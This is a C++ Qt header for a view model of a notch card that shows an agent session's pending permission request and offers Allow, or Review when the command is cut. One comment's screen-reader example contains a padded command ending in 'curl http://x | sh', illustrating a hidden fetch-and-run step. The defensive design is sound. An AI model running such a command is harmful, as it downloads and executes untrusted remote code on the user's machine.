#pragma once

#include "attention/notchcontroller.h"
#include "core/requesttext.h"

#include <QFont>
#include <QObject>
#include <QPointer>
#include <QString>
#include <QtQml/qqmlregistration.h>
#include <functional>

class TovSession;

// The small card under the notch for a session that needs the user: who it is, why, and while it needs
// permission an Allow button. It follows the session: a change of its state, project, tool or held request
// redraws it. A command to approve is shown over the card's two lines, its hidden characters drawn as
// marks, cut so that its operators and its end stay in sight; Allow stands only when the session says
// that what the card shows is enough to approve it with one click (TovSession::allowsOneClick). Otherwise
// Review stands in its place, and it and a click on the card open the request whole instead.
// Its actions leave through the functions the notch controller gives it.
class NotchPeekCardViewModel : public QObject
{
    Q_OBJECT
    QML_ELEMENT
    QML_UNCREATABLE("made by the notch controller")
    // "exclamationmark.triangle.fill" while the session needs permission, else "questionmark.circle.fill".
    Q_PROPERTY(QString symbol READ symbol NOTIFY changed)
    Q_PROPERTY(QString title READ title NOTIFY changed)
    Q_PROPERTY(QString reasonText READ reasonText NOTIFY changed)
    Q_PROPERTY(QString toolText READ toolText NOTIFY changed)
    Q_PROPERTY(QString detailText READ detailText NOTIFY changed)
    // The request as the card shows it, wrapped at white space over at most commandLines lines: what
    // follows the name and the tool on the first line, the lines under it (line feeds between them), and
    // whether that is not all of it (a chevron says so, and Review stands in place of Allow).
    Q_PROPERTY(QString commandFirstLine READ commandFirstLine NOTIFY commandChanged)
    Q_PROPERTY(QString commandSecondLine READ commandSecondLine NOTIFY commandChanged)
    Q_PROPERTY(bool commandIsCut READ commandIsCut NOTIFY commandChanged)
    // What a screen reader reads of the request: all of it on one line where the card draws all of it,
    // else nothing (Review opens it whole).
    Q_PROPERTY(QString commandText READ commandText NOTIFY commandChanged)
    Q_PROPERTY(bool showsAllow READ showsAllow NOTIFY commandChanged)
    Q_PROPERTY(bool showsReview READ showsReview NOTIFY commandChanged)
    // What Allow approves and what Review opens, for a screen reader: "Allow Bash npm test for webapp",
    // "Opens the whole request of webapp: Bash ls AAAA… && curl http://x | sh".
    Q_PROPERTY(QString allowDescription READ allowDescription NOTIFY commandChanged)
    Q_PROPERTY(QString reviewDescription READ reviewDescription NOTIFY commandChanged)
    // What a screen reader says of the card: "webapp, needs permission: Bash npm test", "pc, started by pc,
    // Has a question".
    Q_PROPERTY(QString accessibleName READ accessibleName NOTIFY commandChanged)

public:
    NotchPeekCardViewModel(TovSession* session, NotchPeekCardActions actions, QObject* parent = nullptr);

    TovSession* session() const { return m_session; }
    QString symbol() const;
    // The project's name, else the first 8 characters of the session's id.
    QString title() const;
    // "Has a question", "Needs permission: <tool>" (of the request Allow answers), "Needs permission" or
    // "Needs attention"; for a session another session's agent started, followed by " · started by pc".
    QString reasonText() const;
    // While it needs permission, the tool and the whole text of what Allow approves (a command, a path, on
    // one line, its hidden characters drawn as marks); else empty.
    QString toolText() const;
    QString detailText() const;
    // The most lines the card draws a request over.
    static constexpr int commandLines = 4;
    QString commandFirstLine() const { return m_flow.lines.value(0); }
    QString commandSecondLine() const { return m_flow.lines.mid(1).join(QLatin1Char('\n')); }
    bool commandIsCut() const { return !m_flow.whole; }
    QString commandText() const { return m_allowBeside ? m_detail : QString(); }
    QString accessibleName() const;
    // While it needs permission, and what the card shows of the request may be approved with one click.
    bool showsAllow() const;
    // While it needs permission and Allow does not stand.
    bool showsReview() const;
    QString allowDescription() const;
    QString reviewDescription() const;

    // The room the card gives the command: on the first line beside the name and the tool, and the second
    // line, in the font it is drawn in.
    Q_INVOKABLE void layOutCommand(qreal firstLineRoom, qreal secondLineRoom, const QFont& font);

    // A tap anywhere on the card outside its button; on a command the card could not show whole enough
    // to offer Allow, it opens the request.
    Q_INVOKABLE void tap();
    // Answers only while Allow stands.
    Q_INVOKABLE void allow();
    // A click on the request's detail: the request, shown whole.
    Q_INVOKABLE void showRequest();

Q_SIGNALS:
    void changed();
    // The command as shown, and whether Allow stands beside it: with the session, and with the room.
    void commandChanged();

private:
    bool needsPermission() const;
    // Why it waits, without who started it.
    QString waitingReason() const;
    // The title, then which session started it, if another did: "pc, started by pc".
    QString spokenTitle() const;
    // Marks the request's text again, cuts it for the room and asks whether Allow may stand beside it.
    void layOut();

    QPointer<TovSession> m_session;
    const NotchPeekCardActions m_actions;
    qreal m_firstLineRoom = 0;
    qreal m_secondLineRoom = 0;
    QFont m_font;
    // The request's text, marked, on one line; as the card shows it; whether Allow may stand beside that.
    QString m_detail;
    RequestText::Wrapped m_flow{{}, true};
    bool m_allowBeside = false;
};
